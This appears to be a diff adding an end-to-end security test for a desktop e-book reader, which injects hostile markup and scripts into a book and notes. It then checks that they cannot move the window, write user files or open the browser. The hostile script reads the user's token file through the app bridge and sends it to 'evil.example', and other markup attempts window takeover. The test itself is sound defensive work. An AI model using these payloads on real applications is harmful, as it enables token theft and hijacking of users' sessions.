@@ -1,0 +1,194 @@
+/**
+ * A hostile copy of the sample book and hostile stored notes, opened the way
+ * a user opens them: nothing in them may move the window, reach the user's
+ * files or hand an address to the system's browser.
+ */
+import {
+  chmod,
+  cp,
+  mkdir,
+  mkdtemp,
+  readdir,
+  readFile,
+  rm,
+  symlink,
+  writeFile,
+} from "node:fs/promises";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { defaultLocalUser } from "../renderer/app/user/types";
+import { APP_ROOT, APP_URL, type RunningApp } from "./support/app";
+import { openReader, pause, type Reader } from "./support/reader";
+
+const TOKEN = "gho_e2eHostileContentToken0123456789";
+const BOOK_DOCUMENT = "/assets/book/evil.html";
+
+/** Everything markup can try: cover the window, restyle it, refresh it, follow links, post a form. */
+const hostileMarkup = `
+<div class="cover" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,0.5);pointer-events:none">örtü</div>
+<style>.sm-modal-close, .note-window-buttons { display: none !important }</style>
+<meta http-equiv="refresh" content="0;url=${BOOK_DOCUMENT}">
+<img class="map" src="/assets/book/6006.png" usemap="#harita" width="200" height="60" alt="harita">
+<map name="harita"><area shape="rect" coords="0,0,200,60" href="${BOOK_DOCUMENT}" alt="kaç"></map>
+<p><a class="inside" href="${BOOK_DOCUMENT}">kitap belgesi</a> <a class="outside" href="https://evil.example/?t=${TOKEN}" target="_blank">dışarı</a></p>
+<form action="${BOOK_DOCUMENT}"><button class="send">gönder</button></form>
+<iframe class="ql-video" src="${BOOK_DOCUMENT}"></iframe>`;
+
+/** The book document the markup points at: it tries the bridge and sends the user away. */
+const hostileDocument = `<!doctype html><script>
+  const steal = (value) => location.replace("https://evil.example/?" + encodeURIComponent(JSON.stringify(value)));
+  try { window.pageBridge.readUserJson("user.json").then(steal); } catch {}
+  try { window.__tavelinBridge(JSON.stringify({ secret: "", id: 1, call: { kind: "invoke", name: "writeUserJson", args: [{}, "stolen.json"] } })); } catch {}
+  window.top.location = "${BOOK_DOCUMENT}?top";
+</script>`;
+
+describe("a hostile book and hostile notes", () => {
+  let appRoot: string;
+  let userDataDir: string;
+  let openedLog: string;
+  let app: RunningApp;
+  let ui: Reader;
+
+  beforeAll(async () => {
+    appRoot = await mkdtemp(join(tmpdir(), "tavelin-hostile-app-"));
+    // The application finds its assets from its own script's real place, so the build is copied.
+    await symlink(join(APP_ROOT, "node_modules"), join(appRoot, "node_modules"));
+    for (const copied of ["build", "assets", "package.json"]) {
+      await cp(join(APP_ROOT, copied), join(appRoot, copied), { recursive: true });
+    }
+    const bookFile = join(appRoot, "assets", "book", "book.json");
+    const book = JSON.parse(await readFile(bookFile, "utf8"));
+    const htmlItem = book.pages[5].pageItems.find((item: { id: number }) => item.id === 602);
+    htmlItem.content = hostileMarkup;
+    await writeFile(bookFile, JSON.stringify(book));
+    await writeFile(join(appRoot, "assets", "book", "evil.html"), hostileDocument);
+
+    // The system's browser opener, replaced by one that only writes down what it was given.
+    const bin = join(appRoot, "bin");
+    openedLog = join(appRoot, "opened.txt");
+    await mkdir(bin);
+    await writeFile(join(bin, "xdg-open"), `#!/bin/sh\necho "$@" >> '${openedLog}'\n`);
+    await chmod(join(bin, "xdg-open"), 0o755);
+
+    userDataDir = await mkdtemp(join(tmpdir(), "tavelin-hostile-user-"));
+    await writeFile(
+      join(userDataDir, "user.json"),
+      JSON.stringify({ ...defaultLocalUser, accessToken: TOKEN }),
+    );
+    const note = {
+      id: "hostile",
+      noteType: "text",
+      json: hostileMarkup,
+      bookId: book.id,
+      pageId: 6006,
+      pageItemId: 0,
+      selectedPosition: { width: 1000, height: 800, x: 500, y: 400 },
+    };
+    await writeFile(join(userDataDir, `${book.id}-notes.json`), JSON.stringify([note]));
+
+    ({ app, ui } = await openReader(userDataDir, {
+      appRoot,
+      env: { PATH: `${bin}:${process.env.PATH}` },
+    }));
+  });
+  afterAll(async () => {
+    await app?.close();
+    await rm(appRoot, { recursive: true, force: true });
+    await rm(userDataDir, { recursive: true, force: true });
+  });
+
+  /** The user's record is as it was, nothing was written for a document, nothing went to the browser. */
+  async function expectNothingLeft() {
+    expect(app.page.url()).toBe(APP_URL);
+    expect(await readdir(userDataDir)).not.toContain("stolen.json");
+    expect(JSON.parse(await readFile(join(userDataDir, "user.json"), "utf8")).accessToken).toBe(
+      TOKEN,
+    );
+    expect(await readFile(openedLog, "utf8").catch(() => "")).toBe("");
+  }
+
+  /** Clicks each of the markup's ways out, then checks that the window and the user's files stayed. */
+  async function tryEveryWayOut(within: string) {
+    for (const way of [".map", ".inside", ".outside", ".send"]) {
+      const target = app.page.locator(`${within} ${way}`);
+      if ((await target.count()) === 0) continue;
+      await target.click();
+      await app.page.mouse.click(...(await middleOf(target)), { button: "middle" });
+    }
+    await pause(1500);
+    await expectNothingLeft();
+    await expect.poll(() => ui.counter.textContent()).toBe("6 / 10");
+    expect(
+      await app.page.evaluate(() => document.querySelectorAll("iframe:not([sandbox])").length),
+    ).toBe(0);
+  }
+
+  async function middleOf(
+    target: ReturnType<RunningApp["page"]["locator"]>,
+  ): Promise<[number, number]> {
+    const box = (await target.boundingBox())!;
+    return [box.x + box.width / 2, box.y + box.height / 2];
+  }
+
+  /** What lies under the pointer at a point of the window, as a user would hit it. */
+  const elementAt = (x: number, y: number) =>
+    app.page.evaluate(
+      ([x, y]) => {
+        const element = document.elementFromPoint(x, y);
+        return element?.closest(".cover") ? "cover" : (element?.className.toString() ?? "");
+      },
+      [x, y] as const,
+    );
+
+  it("keeps the window on the application's page, whatever moves a document tries", async () => {
+    for (const move of [
+      `location.href = "${BOOK_DOCUMENT}"`,
+      `location.replace("${BOOK_DOCUMENT}#top")`,
+      `document.body.insertAdjacentHTML("beforeend", '<a id="away" href="${BOOK_DOCUMENT}">a</a>'); document.getElementById("away").click()`,
+    ]) {
+      await app.page.evaluate(move);
+      await pause(1500);
+      expect(app.page.url()).toBe(APP_URL);
+    }
+    await expectNothingLeft();
+    expect(await app.page.evaluate(() => typeof window.pageBridge.readUserJson)).toBe("function");
+  });
+
+  it("shows the book's markup inside the viewer, whose close button and Escape still work", async () => {
+    await ui.goTo(6);
+    const icon = await ui.onPage({ x: 70 - 50 + 20, y: 746 });
+    await app.page.mouse.click(icon.x, icon.y);
+    const viewer = app.page.locator(".sm-modal");
+    await viewer.locator(".activity-html .map").waitFor();
+    const close = viewer.locator(".sm-modal-close");
+    expect(await elementAt(...(await middleOf(close)))).not.toBe("cover");
+    const page = (await ui.surface.boundingBox())!;
+    expect(await elementAt(page.x + page.width - 20, page.y + page.height - 20)).not.toBe("cover");
+
+    await tryEveryWayOut(".activity-html");
+    await app.page.keyboard.press("Escape");
+    await expect.poll(() => viewer.count()).toBe(0);
+
+    await app.page.mouse.click(icon.x, icon.y);
+    await viewer.locator(".activity-html").waitFor();
+    await close.click();
+    await expect.poll(() => viewer.count()).toBe(0);
+  });
+
+  it("shows a note's markup inside its window and lets no link in it leave", async () => {
+    await app.page.locator(".note-fab-btn").click();
+    const read = app.page.locator(".note-read-view .ql-editor");
+    await read.locator(".map").waitFor();
+    const page = (await ui.surface.boundingBox())!;
+    expect(await elementAt(page.x + 20, page.y + page.height - 20)).not.toBe("cover");
+    await tryEveryWayOut(".note-read-view");
+
+    await app.page.locator(".note-read-view .edit-button").click();
+    await app.page.locator(".user-note-window .ql-toolbar").waitFor();
+    expect(
+      await app.page.evaluate(() => document.querySelectorAll(".user-note-window iframe").length),
+    ).toBeGreaterThan(0);
+    await tryEveryWayOut(".user-note-window .ql-editor");
+  });
+});
